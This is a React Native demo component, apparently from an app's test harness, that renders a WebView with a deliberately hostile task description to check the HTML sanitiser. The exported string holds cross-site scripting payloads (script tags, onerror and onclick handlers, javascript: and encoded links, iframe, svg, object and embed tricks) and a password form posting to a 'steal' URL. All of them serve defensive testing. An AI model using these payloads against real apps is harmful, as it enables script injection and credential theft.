/*
 * Feeds one fixed string of deliberately hostile HTML to a WebView inside a demo section. The
 * string joins ordinary markup with script, link, frame and form tricks, and it is exported so
 * that a test can run the same text through the sanitiser. At first the section draws a button;
 * pressing it mounts the view in the button's place. The view's callbacks for links, taps and size
 * write into local state, which is printed in text lines with test ids, so what the view reported
 * can be read from outside it.
 */
import { useState } from 'react';
import { Text } from 'react-native';

import { WebView } from '../../ui/htmlView/WebView';
import { QuorvelButton } from '../../ui/QuorvelButton';
import { DemoSection, demoStyles } from './DemoSection';

/**
 * A task description as another person may write it: ordinary rich text, and every trick that would run
 * code, leave the page or load something if the view let it through. Each trick writes a mark that the
 * browser test looks for.
 */
export const HOSTILE_DESCRIPTION = [
  '<p>Please <b>check</b> the pump on <i>Monday</i> &amp; report back &mdash; see <a href="https://example.com/task/7">the old task</a>.</p>',
  '<ul><li>valve</li><li>filter</li></ul>',
  "<script>document.documentElement.setAttribute('data-pwned','script');parent.postMessage('pwned:script','*')</script>",
  "<img src=\"https://invalid.example/x.png\" onerror=\"document.documentElement.setAttribute('data-pwned','onerror');parent.postMessage('pwned:onerror','*')\">",
  '<a id="js-link" href="javascript:parent.postMessage(\'pwned:href\',\'*\')">a script link</a>',
  "<a href=\"&#106;avascript&#58;parent.postMessage('pwned:entity','*')\">an encoded script link</a>",
  "<iframe srcdoc=\"&lt;script&gt;parent.parent.postMessage('pwned:iframe','*')&lt;/script&gt;\"></iframe>",
  "<svg><script>parent.postMessage('pwned:svg','*')</script></svg>",
  "<object data=\"data:text/html,&lt;script&gt;parent.postMessage('pwned:object','*')&lt;/script&gt;\"></object>",
  "<embed src=\"data:text/html,&lt;script&gt;parent.postMessage('pwned:embed','*')&lt;/script&gt;\">",
  '<form action="https://example.com/steal"><input name="password"><button>Send</button></form>',
  '<meta http-equiv="refresh" content="0;url=https://example.com/">',
  '<base href="https://example.com/">',
  '<link rel="stylesheet" href="https://example.com/x.css">',
  '<div style="background:url(https://example.com/track.png);color:#4573b1">styled text</div>',
  '<p onclick="parent.postMessage(\'pwned:onclick\',\'*\')" id="click-me">tap here</p>',
].join('');

/** The self-sizing HTML view with a hostile task description, shown on request. */
export function HtmlViewDemoSection() {
  // Goes from false to true and is never set back here, so the button is gone after one press and
  // the view stays until the section unmounts.
  const [isShown, setShown] = useState(false);
  // Holds the url handed to linkRouter. The section only prints it and opens nothing itself.
  const [lastLink, setLastLink] = useState('none');
  // Stays 0 until the view first reports a size.
  const [height, setHeight] = useState(0);
  // Raised through an updater function, so two presses handled before a redraw add 2, not 1.
  const [taps, setTaps] = useState(0);
  return (
    <DemoSection title="HTML view">
      <Text testID="demo-html-link" style={demoStyles.line}>
        Last link: {lastLink}
      </Text>
      <Text testID="demo-html-height" style={demoStyles.line}>
        Page height: {height}
      </Text>
      <Text testID="demo-html-taps" style={demoStyles.line}>
        Taps: {taps}
      </Text>
      {isShown ? (
        <WebView
          testID="demo-html-view"
          source={{ html: HOSTILE_DESCRIPTION }}
          isIncludeInnerTapLogic
          linkRouter={(url) => setLastLink(url)}
          onPress={() => setTaps((n) => n + 1)}
          onSizeUpdated={(size) => setHeight(size.height)}
          withoutLayoutAnimation
        />
      ) : (
        <QuorvelButton
          controlType="link"
          testID="demo-show-html"
          title="Show a task description with hostile HTML"
          onPress={() => setShown(true)}
        />
      )}
    </DemoSection>
  );
}
